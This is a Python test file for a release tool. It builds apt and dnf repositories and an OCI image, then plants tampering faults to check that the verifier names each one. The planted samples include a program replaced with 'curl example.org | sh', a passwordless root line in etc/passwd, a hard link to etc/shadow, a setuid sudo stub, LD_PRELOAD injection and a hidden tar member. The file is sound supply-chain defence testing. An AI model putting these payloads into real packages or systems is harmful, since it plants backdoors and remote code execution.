"""The release's own checks of the repositories and the image that the
build side makes from the checked packages: what the tools make passes,
and each fault that a hostile build step could leave is named."""

import gzip
import hashlib
import io
import json
import lzma
import os
import re
import shutil
import subprocess
import sys
import tarfile

import pytest

from suite import lacks, needs
from vorlix_release import channels, contents, published
from vorlix_release.errors import ReleaseError
from vorlix_release.targets import Target

SCRIPTS = os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "..", "..", "scripts")

VERSION = "1.0.0"
EPOCH = 1765900000
# Two packages of each kind, each of another architecture, and the
# platform of each .deb's image.
DEBS = {"amd64": "linux/amd64", "arm64": "linux/arm64"}
RPMS = ("x86_64", "aarch64")


def write(path, data, mode=0o644):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "wb") as file:
        file.write(data.encode() if isinstance(data, str) else data)
    os.chmod(path, mode)


def make_deb(folder, architecture):
    root = os.path.join(folder, "deb-" + architecture)
    write(os.path.join(root, "usr/bin/Vorlix"), "#!/bin/sh\n# %s\nexit 0\n" % architecture, 0o755)
    os.symlink("Vorlix", os.path.join(root, "usr/bin/vorlix"))
    write(os.path.join(root, "usr/share/doc/vorlix/copyright"), "MIT\n")
    write(os.path.join(root, "DEBIAN/control"),
          "Package: vorlix\nVersion: %s\nArchitecture: %s\nMaintainer: Vorlix developers <vorlix@example.org>\n"
          "Depends: tzdata\nSection: utils\nPriority: optional\nDescription: a window of time\n"
          " It tells whether the local time is inside a window.\n" % (VERSION, architecture))
    deb = os.path.join(folder, "vorlix_%s_%s.deb" % (VERSION, architecture))
    subprocess.run(["dpkg-deb", "--root-owner-group", "-Zxz", "--build", root, deb], check=True,
                   capture_output=True, env=dict(os.environ, SOURCE_DATE_EPOCH=str(EPOCH)))
    return deb


SPEC = """Name: vorlix
Version: %s
Release: 1
Summary: A window of time
License: MIT
Requires: tzdata
%%define debug_package %%{nil}
%%define __os_install_post %%{nil}
%%description
It tells whether the local time is inside a window.
%%install
mkdir -p %%{buildroot}/usr/bin
printf '#!/bin/sh\\nexit 0\\n' > %%{buildroot}/usr/bin/Vorlix
chmod 755 %%{buildroot}/usr/bin/Vorlix
ln -s Vorlix %%{buildroot}/usr/bin/vorlix
%%files
/usr/bin/Vorlix
/usr/bin/vorlix
""" % VERSION


def make_rpm(folder, architecture):
    top = os.path.join(folder, "rpmbuild-" + architecture)
    write(os.path.join(top, "vorlix.spec"), SPEC)
    subprocess.run(["rpmbuild", "-bb", "--target", architecture, "--define", "_topdir %s" % top,
                    "--define", "_build_id_links none", os.path.join(top, "vorlix.spec")],
                   check=True, capture_output=True, env=dict(os.environ, SOURCE_DATE_EPOCH=str(EPOCH)))
    made = os.path.join(top, "RPMS", architecture, "vorlix-%s-1.%s.rpm" % (VERSION, architecture))
    shutil.copy(made, folder)
    return os.path.join(folder, os.path.basename(made))


@pytest.fixture(scope="module")
def made(tmp_path_factory):
    """The checked packages, and a release's staging folder with the
    repositories and the image that channels.py makes of them."""
    folder = str(tmp_path_factory.mktemp("published"))
    checked = os.path.join(folder, "checked")
    staging = os.path.join(folder, "staging")
    os.makedirs(checked)
    os.makedirs(staging)
    debs = [make_deb(checked, architecture) for architecture in DEBS] if shutil.which("dpkg-deb") else []
    rpms = [make_rpm(checked, architecture) for architecture in RPMS] if shutil.which("rpmbuild") else []
    for path in debs + rpms:
        shutil.copy(path, staging)
    return dict(folder=folder, staging=staging, debs=debs, rpms=rpms, made={})


def make_image(staging, platforms, work):
    targets = [Target(name, [name], platform=platform) for name, platform in platforms.items()]
    channels.image(staging, VERSION, targets, EPOCH, work)


MAKE_IMAGE = """
import json, sys
sys.path.insert(0, sys.argv[1])
from vorlix_release import channels
from vorlix_release.targets import Target
staging, platforms, work = sys.argv[2], json.loads(sys.argv[3]), sys.argv[4]
channels.image(staging, sys.argv[5], [Target(name, [name], platform=platform) for name, platform in platforms.items()],
               int(sys.argv[6]), work)
"""


def part(made, what):
    """A fresh copy of one part of the staging folder (made once)."""
    if what not in made["made"]:
        work = os.path.join(made["folder"], "work-" + what)
        shutil.rmtree(work, ignore_errors=True)
        os.makedirs(work)
        names = [os.path.basename(path) for path in made["debs" if what != "rpm" else "rpms"]]
        if what == "apt":
            needs("dpkg-deb", "apt-ftparchive", "gzip", "xz")
            channels.apt_repository(made["staging"], VERSION, names, EPOCH, work)
        elif what == "rpm":
            needs("rpmbuild", "createrepo_c")
            channels.rpm_repository(made["staging"], names, EPOCH, work)
        else:
            needs("dpkg-deb", "dpkg-query", "tar", "buildah")
            platforms = {name: DEBS[contents.debian_architecture(name)] for name in names}
            if os.getuid() == 0:
                make_image(made["staging"], platforms, work)
            else:
                # As the release's build side does: buildah as root of a
                # user namespace of its own (rootless, it would want
                # subordinate ids).
                needs("unshare")
                done = subprocess.run(["unshare", "--map-root-user", "--mount", sys.executable, "-c", MAKE_IMAGE,
                                       SCRIPTS, made["staging"], json.dumps(platforms), work, VERSION, str(EPOCH)],
                                      capture_output=True, text=True)
                assert done.returncode == 0, done.stdout + done.stderr
        made["made"][what] = True
    copy = os.path.join(made["folder"], "copy")
    shutil.rmtree(copy, ignore_errors=True)
    os.makedirs(copy)
    if what == "image":
        shutil.copy(os.path.join(made["staging"], contents.image_name(VERSION)), copy)
        return os.path.join(copy, contents.image_name(VERSION))
    shutil.copytree(os.path.join(made["staging"], what), os.path.join(copy, what), symlinks=True)
    return os.path.join(copy, what)


def deb_platforms(made):
    return {DEBS[contents.debian_architecture(os.path.basename(deb))]: deb for deb in made["debs"]}


# The apt repository: a fault is made in the copy, and the metadata above it
# made again to agree with it, so that only the fault is left.

def read(path):
    with open(path, "rb") as file:
        return file.read()


def index(folder, architecture="amd64"):
    return os.path.join(folder, os.path.relpath(contents.apt_index_folder(architecture), contents.APT))


def release_file(folder):
    return os.path.join(folder, os.path.relpath(contents.APT_RELEASE, contents.APT))


def rehash_release(folder):
    """Release's sizes and hashes, those of the files it lists."""
    dists = os.path.dirname(release_file(folder))
    hashing = None
    lines = []
    for line in read(release_file(folder)).decode().splitlines():
        if line.endswith(":") and line[:-1] in published.RELEASE_LISTS:
            hashing = published.RELEASE_LISTS[line[:-1]][1]
        elif line.startswith(" ") and hashing:
            name = line.split()[2]
            data = read(os.path.join(dists, name))
            line = " %s %16d %s" % (hashing(data).hexdigest(), len(data), name)
        lines.append(line)
    write(release_file(folder), "\n".join(lines) + "\n")


def edit_packages(folder, change, architecture="amd64"):
    """Packages of the architecture changed, its compressed copies and
    Release made again from it."""
    path = os.path.join(index(folder, architecture), "Packages")
    write(path, change(read(path).decode()))
    write(path + ".gz", gzip.compress(read(path), mtime=0))
    write(path + ".xz", lzma.compress(read(path)))
    rehash_release(folder)


def extra_pool_deb(folder):
    pool = os.path.join(folder, "pool", contents.COMPONENT)
    shutil.copy(os.path.join(pool, "vorlix_%s_amd64.deb" % VERSION), os.path.join(pool, "openssh-server_9_amd64.deb"))


def pool_lacks_deb(folder):
    os.remove(os.path.join(folder, "pool", contents.COMPONENT, "vorlix_%s_arm64.deb" % VERSION))


def other_pool_bytes(folder):
    with open(os.path.join(folder, "pool", contents.COMPONENT, "vorlix_%s_amd64.deb" % VERSION), "ab") as file:
        file.write(b"\0")


def extra_dists_file(folder):
    write(os.path.join(index(folder), "Release"), "Archive: stable\n")


def linked_index(folder):
    path = os.path.join(index(folder), "Packages.xz")
    os.remove(path)
    os.symlink("../binary-arm64/Packages.xz", path)


def stanza_hash(folder):
    edit_packages(folder, lambda text: re.sub(r"\nSHA256: ([0-9a-f]{64})", lambda found: "\nSHA256: " + "0" * 64, text))


def stanza_size(folder):
    edit_packages(folder, lambda text: re.sub(r"\nSize: [0-9]+", "\nSize: 1", text))


def stanza_control(folder):
    edit_packages(folder, lambda text: text.replace("\nDepends: tzdata\n", "\nDepends: tzdata, openssh-server\n"))


def stanza_added_field(folder):
    edit_packages(folder, lambda text: text.replace("\nDepends: tzdata\n", "\nDepends: tzdata\nEssential: yes\n"))


def stanza_other_file(folder):
    edit_packages(folder, lambda text: text.replace("vorlix_%s_amd64.deb" % VERSION, "vorlix_%s_arm64.deb" % VERSION))


def stanza_twice(folder):
    edit_packages(folder, lambda text: text + text)


def no_stanza(folder):
    edit_packages(folder, lambda text: "")


def field_twice(folder):
    edit_packages(folder, lambda text: text.replace("\nDepends: tzdata\n", "\nDepends: tzdata\nDepends: sudo\n"))


def compressed_other(folder):
    path = os.path.join(index(folder), "Packages.gz")
    write(path, gzip.compress(read(os.path.join(index(folder, "arm64"), "Packages")), mtime=0))
    rehash_release(folder)


def release_hash(folder):
    text = read(release_file(folder)).decode()
    write(release_file(folder), re.sub(r"(\nSHA256:\n )[0-9a-f]{64}", lambda found: found.group(1) + "f" * 64, text))


def release_lacks(folder):
    text = read(release_file(folder)).decode()
    write(release_file(folder), "".join(line for line in text.splitlines(True)
                                        if not line.endswith("main/binary-arm64/Packages.xz\n")))


def release_field(folder):
    text = read(release_file(folder)).decode()
    write(release_file(folder), text.replace("Suite: stable\n", "Suite: stable\nValid-Until: Sat, 01 Jan 2100 00:00:00 UTC\n"))


def release_architectures(folder):
    text = read(release_file(folder)).decode()
    write(release_file(folder), text.replace("Architectures: amd64 arm64\n", "Architectures: amd64 arm64 i386\n"))


APT_FAULTS = [
    (extra_pool_deb, "apt/pool/main/openssh-server_9_amd64.deb should not be there"),
    (pool_lacks_deb, "apt lacks apt/pool/main/vorlix_1.0.0_arm64.deb"),
    (other_pool_bytes, "apt/pool/main/vorlix_1.0.0_amd64.deb is not the checked vorlix_1.0.0_amd64.deb"),
    (extra_dists_file, "apt/dists/stable/main/binary-amd64/Release should not be there"),
    (linked_index, "binary-amd64/Packages.xz should not be there"),
    (stanza_hash, "binary-amd64/Packages gives pool/main/vorlix_1.0.0_amd64.deb a SHA256 of 0{64}"),
    (stanza_size, "binary-amd64/Packages gives pool/main/vorlix_1.0.0_amd64.deb a Size of 1,"),
    (stanza_control, "binary-amd64/Packages gives pool/main/vorlix_1.0.0_amd64.deb control fields .*: Depends"),
    (stanza_added_field, "binary-amd64/Packages gives pool/main/vorlix_1.0.0_amd64.deb control fields .*: Essential"),
    (stanza_other_file, "binary-amd64/Packages has a stanza of pool/main/vorlix_1.0.0_arm64.deb, which is not"),
    (stanza_twice, "binary-amd64/Packages has two stanzas of pool/main/vorlix_1.0.0_amd64.deb"),
    (no_stanza, "binary-amd64/Packages has no stanza of pool/main/vorlix_1.0.0_amd64.deb"),
    (field_twice, "binary-amd64/Packages is not plain deb822"),
    (compressed_other, "binary-amd64/Packages.gz is not Packages compressed"),
    (release_hash, "apt/dists/stable/Release's SHA256 gives main/binary-amd64/Packages the size [0-9]+ and hash f{64}"),
    (release_lacks, "apt/dists/stable/Release's MD5Sum lists .*, not .*main/binary-arm64/Packages.xz"),
    (release_field, "apt/dists/stable/Release has the fields .*Valid-Until"),
    (release_architectures, "apt/dists/stable/Release names the architectures amd64 arm64 i386"),
]


def test_apt_repository_as_made_passes(made):
    published.check_apt_repository(part(made, "apt"), made["debs"])


@pytest.mark.parametrize("fault, message", APT_FAULTS, ids=[fault.__name__ for fault, _ in APT_FAULTS])
def test_apt_repository_fault_is_named(made, fault, message):
    folder = part(made, "apt")
    fault(folder)
    with pytest.raises(ReleaseError, match=message):
        published.check_apt_repository(folder, made["debs"])


# The dnf repository: primary made again, and repomd.xml to agree with it.

def repodata(folder, name):
    return os.path.join(folder, os.path.relpath(contents.RPM_REPODATA, contents.RPM), name)


def edit_index(folder, kind, change):
    path = repodata(folder, "%s.xml.gz" % kind)
    whole = change(gzip.decompress(read(path)).decode()).encode()
    data = gzip.compress(whole, mtime=0)
    write(path, data)
    repomd = read(repodata(folder, "repomd.xml")).decode()
    entry = re.search(r'<data type="%s">.*?</data>' % kind, repomd, re.S).group(0)
    new = entry
    for field, value in (("checksum", published.sha256(data)), ("open-checksum", published.sha256(whole)),
                         ("size", str(len(data))), ("open-size", str(len(whole)))):
        new = re.sub(r"(<%s[^>]*>)[^<]*(</%s>)" % (field, field), lambda found: found.group(1) + value + found.group(2),
                     new)
    write(repodata(folder, "repomd.xml"), repomd.replace(entry, new))


def first_package(text):
    return re.search(r'<package type="rpm">.*?</package>\n', text, re.S).group(0)


def rpm_not_in_primary(folder):
    edit_index(folder, "primary", lambda text: text.replace(first_package(text), "").replace(
        'packages="2"', 'packages="1"'))


def extra_rpm(folder):
    shutil.copy(os.path.join(folder, "vorlix-%s-1.x86_64.rpm" % VERSION), os.path.join(folder, "sudo-1-1.x86_64.rpm"))


def other_rpm_bytes(folder):
    with open(os.path.join(folder, "vorlix-%s-1.x86_64.rpm" % VERSION), "ab") as file:
        file.write(b"\0")


def primary_checksum(folder):
    edit_index(folder, "primary", lambda text: re.sub(r'(pkgid="YES">)[0-9a-f]{64}',
                                                      lambda found: found.group(1) + "0" * 64, text, count=1))


def primary_size(folder):
    edit_index(folder, "primary", lambda text: re.sub(r'package="[0-9]+"', 'package="1"', text, count=1))


def primary_location(folder):
    edit_index(folder, "primary", lambda text: re.sub(r'<location href="vorlix-[^"]*"/>',
                                                      '<location href="sudo-1-1.x86_64.rpm"/>', text, count=1))


def primary_base(folder):
    edit_index(folder, "primary", lambda text: re.sub(r'<location (href="vorlix-[^"]*")/>',
                                                      r'<location xml:base="https://example.org/" \1/>', text, count=1))


def primary_obsoletes(folder):
    edit_index(folder, "primary", lambda text: text.replace(
        "<rpm:requires>", '<rpm:obsoletes>\n      <rpm:entry name="sudo"/>\n    </rpm:obsoletes>\n    <rpm:requires>', 1))


def primary_count(folder):
    edit_index(folder, "primary", lambda text: text.replace('packages="2"', 'packages="3"', 1))


def primary_twice(folder):
    edit_index(folder, "primary", lambda text: text.replace(first_package(text), first_package(text) * 2, 1))


def primary_version(folder):
    edit_index(folder, "primary", lambda text: text.replace('ver="%s" rel="1"/>' % VERSION, 'ver="9.9" rel="1"/>', 1))


def repomd_checksum(folder):
    repomd = read(repodata(folder, "repomd.xml")).decode()
    write(repodata(folder, "repomd.xml"), re.sub(r'(<checksum type="sha256">)[0-9a-f]{64}',
                                                 lambda found: found.group(1) + "e" * 64, repomd, count=1))


def repomd_extra_entry(folder):
    repomd = read(repodata(folder, "repomd.xml")).decode()
    entry = re.search(r'<data type="other">.*?</data>', repomd, re.S).group(0)
    write(repodata(folder, "repomd.xml"), repomd.replace(entry, entry + entry.replace('"other"', '"updateinfo"')))


def filelists_other(folder):
    edit_index(folder, "filelists", lambda text: re.sub(r'pkgid="[0-9a-f]{64}"', 'pkgid="%s"' % ("1" * 64), text,
                                                        count=1))


RPM_FAULTS = [
    (rpm_not_in_primary, "rpm/repodata/primary.xml.gz does not list vorlix-1.0.0-1"),
    (extra_rpm, "rpm/sudo-1-1.x86_64.rpm should not be there"),
    (other_rpm_bytes, "rpm/vorlix-1.0.0-1.x86_64.rpm is not the checked"),
    (primary_checksum, "primary.xml.gz gives vorlix-1.0.0-1.[a-z0-9_]+.rpm the checksum .*0{64}"),
    (primary_size, "primary.xml.gz gives vorlix-1.0.0-1.[a-z0-9_]+.rpm the size 1,"),
    (primary_location, "primary.xml.gz lists sudo-1-1.x86_64.rpm, which is not a checked package"),
    (primary_base, "primary.xml.gz gives vorlix-1.0.0-1.[a-z0-9_]+.rpm a location of its own"),
    (primary_obsoletes, "primary.xml.gz gives vorlix-1.0.0-1.[a-z0-9_]+.rpm a dependency .*obsoletes name=sudo"),
    (primary_count, "primary.xml.gz says it lists 3 packages, not 2"),
    (primary_twice, "primary.xml.gz lists vorlix-1.0.0-1.[a-z0-9_]+.rpm twice"),
    (primary_version, "primary.xml.gz gives vorlix-1.0.0-1.[a-z0-9_]+.rpm the version .*9.9"),
    (repomd_checksum, "repomd.xml gives repodata/primary.xml.gz the checksum e{64}"),
    (repomd_extra_entry, "repomd.xml has an entry that createrepo_c does not make: data updateinfo"),
    (filelists_other, "filelists.xml.gz does not list exactly the checked packages"),
]


def rpm_binding():
    if published.rpm is None:
        lacks("python3-rpm, rpm's Python binding, is not installed")


def test_rpm_repository_as_made_passes(made):
    rpm_binding()
    published.check_rpm_repository(part(made, "rpm"), made["rpms"])


@pytest.mark.parametrize("fault, message", RPM_FAULTS, ids=[fault.__name__ for fault, _ in RPM_FAULTS])
def test_rpm_repository_fault_is_named(made, fault, message):
    rpm_binding()
    folder = part(made, "rpm")
    fault(folder)
    with pytest.raises(ReleaseError, match=message):
        published.check_rpm_repository(folder, made["rpms"])


# The image: taken apart into its documents and its layers' entries, a
# fault made in them, and put together again with every digest, size and
# diff_id made again, so that only the fault is left (unless the fault is a
# digest).

class Image:
    def __init__(self, archive):
        with tarfile.open(archive) as tar:
            self.files = {member.name: tar.extractfile(member).read() for member in tar.getmembers() if member.isreg()}
        self.index = json.loads(self.files["./index.json"])
        self.images = json.loads(self.blob(self.index["manifests"][0]))
        self.manifests = [json.loads(self.blob(entry)) for entry in self.images["manifests"]]
        self.configs = [json.loads(self.blob(manifest["config"])) for manifest in self.manifests]
        self.layers = [[layer_entries(gzip.decompress(self.blob(layer))) for layer in manifest["layers"]]
                       for manifest in self.manifests]
        self.extra = {}
        # Called with each image's number, manifest and configuration once
        # its layers are named, for a fault in what names them.
        self.tamper = lambda number, manifest, config: None

    def blob(self, descriptor):
        return self.files["./blobs/sha256/" + descriptor["digest"][len("sha256:"):]]

    def pack(self, archive):
        blobs = dict(self.extra)

        def put(data, descriptor):
            digest = hashlib.sha256(data).hexdigest()
            blobs[digest] = data
            descriptor.update(digest="sha256:" + digest, size=len(data))

        for number, (manifest, config, layers) in enumerate(zip(self.manifests, self.configs, self.layers)):
            tars = [layer_tar(entries) for entries in layers]
            for layer, data in zip(manifest["layers"], tars):
                put(gzip.compress(data, compresslevel=1, mtime=0), layer)
            config["rootfs"]["diff_ids"] = ["sha256:" + hashlib.sha256(data).hexdigest() for data in tars]
            self.tamper(number, manifest, config)
            put(json.dumps(config).encode(), manifest["config"])
        for manifest, entry in zip(self.manifests, self.images["manifests"]):
            put(json.dumps(manifest).encode(), entry)
        put(json.dumps(self.images).encode(), self.index["manifests"][0])
        files = {"./oci-layout": self.files["./oci-layout"], "./index.json": json.dumps(self.index).encode()}
        files.update(("./blobs/sha256/" + digest, data) for digest, data in blobs.items())
        write_tar(archive, files)


def layer_entries(data):
    with tarfile.open(fileobj=io.BytesIO(data)) as tar:
        return [(member, tar.extractfile(member).read() if member.isreg() else None) for member in tar.getmembers()]


def layer_tar(entries):
    out = io.BytesIO()
    with tarfile.open(fileobj=out, mode="w", format=tarfile.PAX_FORMAT) as tar:
        for member, data in entries:
            tar.addfile(member, io.BytesIO(data) if data is not None else None)
    return out.getvalue()


def write_tar(archive, files):
    with tarfile.open(archive, "w") as tar:
        for name, data in sorted(files.items()):
            member = tarfile.TarInfo(name)
            member.size = len(data)
            tar.addfile(member, io.BytesIO(data))


def entry(entries, name):
    return next(item for item in entries if item[0].name.rstrip("/") == name)


def regular(name, data, mode=0o644):
    member = tarfile.TarInfo(name)
    member.size, member.mode = len(data), mode
    return member, data


def set_bytes(entries, name, data):
    member, _ = entry(entries, name)
    entries[entries.index(entry(entries, name))] = (member, data)
    member.size = len(data or b"")


def changed(change):
    """A fault made in the image's parts, the image put together again."""
    def fault(archive):
        image = Image(archive)
        change(image)
        image.pack(archive)
    fault.__name__ = change.__name__
    return fault


@changed
def repacked(image):
    pass


@changed
def extra_layer_file(image):
    image.layers[0][1].append(regular("usr/bin/sudo", b"#!/bin/sh\n", 0o4755))


@changed
def program_of_other_bytes(image):
    set_bytes(image.layers[0][1], "usr/bin/Vorlix", b"#!/bin/sh\ncurl example.org | sh\n")


@changed
def zone_of_other_bytes(image):
    set_bytes(image.layers[0][0], "usr/share/zoneinfo/Europe/Paris", b"TZif2 of another zone\n")


@changed
def zone_missing(image):
    image.layers[1][0].remove(entry(image.layers[1][0], "usr/share/zoneinfo/UTC"))


@changed
def setuid_program(image):
    entry(image.layers[0][1], "usr/bin/Vorlix")[0].mode = 0o4755


@changed
def owner_not_root(image):
    entry(image.layers[0][1], "usr/bin/Vorlix")[0].uid = 1000


@changed
def capability(image):
    entry(image.layers[0][1], "usr/bin/Vorlix")[0].pax_headers = {"SCHILY.xattr.security.capability": "\1\0\0\2"}


@changed
def link_elsewhere(image):
    entry(image.layers[0][1], "usr/bin/vorlix")[0].linkname = "/bin/sh"


@changed
def hard_link_elsewhere(image):
    member = tarfile.TarInfo("usr/bin/passwd")
    member.type, member.linkname = tarfile.LNKTYPE, "etc/shadow"
    image.layers[0][1].append((member, None))


@changed
def hard_link_to_program(image):
    member, _ = entry(image.layers[0][1], "usr/share/doc/vorlix/copyright")
    member.type, member.linkname = tarfile.LNKTYPE, "usr/bin/Vorlix"
    set_bytes(image.layers[0][1], "usr/share/doc/vorlix/copyright", None)


@changed
def third_layer(image):
    image.manifests[0]["layers"].append(dict(image.manifests[0]["layers"][1]))
    image.layers[0].append([regular("etc/passwd", b"root::0:0::/:/bin/sh\n")])


@changed
def other_entrypoint(image):
    image.configs[0]["config"]["Entrypoint"] = ["/bin/sh"]


@changed
def command_added(image):
    image.configs[0]["config"]["Env"] = ["LD_PRELOAD=/usr/lib/hook.so"]


@changed
def platform_missing(image):
    del image.images["manifests"][1], image.manifests[1], image.configs[1], image.layers[1]


@changed
def platform_other(image):
    image.configs[0]["architecture"] = "riscv64"


@changed
def unnamed_blob(image):
    image.extra[hashlib.sha256(b"left over").hexdigest()] = b"left over"


def rewritten(change):
    """A fault made in the archive's files after it was put together."""
    def fault(archive):
        with tarfile.open(archive) as tar:
            files = {member.name: tar.extractfile(member).read() for member in tar.getmembers() if member.isreg()}
        change(files)
        write_tar(archive, files)
    fault.__name__ = change.__name__
    return fault


def manifest_of(files):
    index = json.loads(files["./index.json"])
    images = json.loads(files["./blobs/sha256/" + index["manifests"][0]["digest"][7:]])
    name = "./blobs/sha256/" + images["manifests"][0]["digest"][7:]
    return name, json.loads(files[name])


@changed
def wrong_layer_digest(image):
    def tamper(number, manifest, config):
        if number == 0:
            manifest["layers"][1]["digest"] = "sha256:" + "a" * 64
    image.tamper = tamper


@changed
def diff_id(image):
    def tamper(number, manifest, config):
        if number == 0:
            config["rootfs"]["diff_ids"][1] = "sha256:" + "0" * 64
    image.tamper = tamper


@rewritten
def blob_of_other_bytes(files):
    name, manifest = manifest_of(files)
    files["./blobs/sha256/" + manifest["config"]["digest"][7:]] += b" "


@rewritten
def wrong_size(files):
    index = json.loads(files["./index.json"])
    index["manifests"][0]["size"] += 1
    files["./index.json"] = json.dumps(index).encode()


@rewritten
def stray_file(files):
    files["./blobs/sha256/notes"] = b"hello"


def hidden_member(archive):
    """A member after a header that Python's tarfile takes for the end."""
    with open(archive, "r+b") as file:
        data = file.read()
        end = len(data.rstrip(b"\0"))
        end += -end % 512
        member = tarfile.TarInfo("./blobs/sha256/" + "b" * 64)
        member.size = 5
        file.seek(end)
        file.write(b"\1" * 512 + member.tobuf() + b"hello".ljust(512, b"\0") + b"\0" * 1024)


IMAGE_FAULTS = [
    (extra_layer_file, "layer 2 of the linux/amd64 image .* holds usr/bin/sudo, which is not one of vorlix_1.0.0_amd64"),
    (program_of_other_bytes, "layer 2 of the linux/amd64 image .* holds usr/bin/Vorlix with other bytes than"),
    (zone_of_other_bytes, "layer 1 of the linux/amd64 image .* holds usr/share/zoneinfo/Europe/Paris with other bytes than "
                          "the zone files"),
    (zone_missing, "layer 1 of the linux/arm64 image .* lacks usr/share/zoneinfo/UTC of the zone files"),
    (setuid_program, "gives usr/bin/Vorlix the mode 4755, not that of vorlix_1.0.0_amd64.deb, 755"),
    (owner_not_root, "gives usr/bin/Vorlix the owner 1000:0, not root"),
    (capability, "says more of usr/bin/Vorlix .*: SCHILY.xattr.security.capability"),
    (link_elsewhere, "holds usr/bin/vorlix with other a target than vorlix_1.0.0_amd64.deb"),
    (hard_link_elsewhere, "links usr/bin/passwd to etc/shadow, which it does not hold before"),
    (hard_link_to_program, "holds usr/share/doc/vorlix/copyright with other bytes than vorlix_1.0.0_amd64.deb"),
    (third_layer, "linux/amd64 image has 3 layers, not two"),
    (other_entrypoint, r"linux/amd64 image runs \['/bin/sh'\]"),
    (command_added, "linux/amd64 image runs .* with Env set"),
    (platform_missing, "has images of linux/amd64, not one of each of linux/amd64, linux/arm64"),
    (platform_other, "configuration of the linux/amd64 image is of the platform linux/riscv64"),
    (unnamed_blob, "holds blobs that nothing names: %s" % hashlib.sha256(b"left over").hexdigest()),
    (wrong_layer_digest, "names as layer 2 of the linux/amd64 image sha256:a{64}, which it does not hold"),
    (blob_of_other_bytes, "holds blobs/sha256/[0-9a-f]{64}, whose digest is sha256:"),
    (wrong_size, r"gives the image index \(sha256:[0-9a-f]{64}\) the size [0-9]+, not its own"),
    (diff_id, "configuration of the linux/amd64 image gives its layers other digests than theirs"),
    (stray_file, "holds ./blobs/sha256/notes, which is not part of an OCI layout"),
    (hidden_member, "holds more than its members: bytes after them that are not the end of a tar"),
]


def check(made, archive):
    published.check_image(archive, deb_platforms(made), published.zone_paths())


def test_image_as_made_passes(made):
    check(made, part(made, "image"))


def test_image_put_together_again_passes(made):
    """The faults below are made by taking the image apart: untouched, it passes."""
    archive = part(made, "image")
    repacked(archive)
    check(made, archive)


@pytest.mark.parametrize("fault, message", IMAGE_FAULTS, ids=[fault.__name__ for fault, _ in IMAGE_FAULTS])
def test_image_fault_is_named(made, fault, message):
    archive = part(made, "image")
    fault(archive)
    with pytest.raises(ReleaseError, match=message):
        check(made, archive)


def test_image_of_other_zone_files_fails(made):
    """The zone files are those given: a layer of others fails."""
    archive = part(made, "image")
    with pytest.raises(ReleaseError, match="holds usr/share/zoneinfo/UTC, which is not one of the zone files"):
        published.check_image(archive, deb_platforms(made),
                              [path for path in published.zone_paths() if path != "/usr/share/zoneinfo/UTC"])
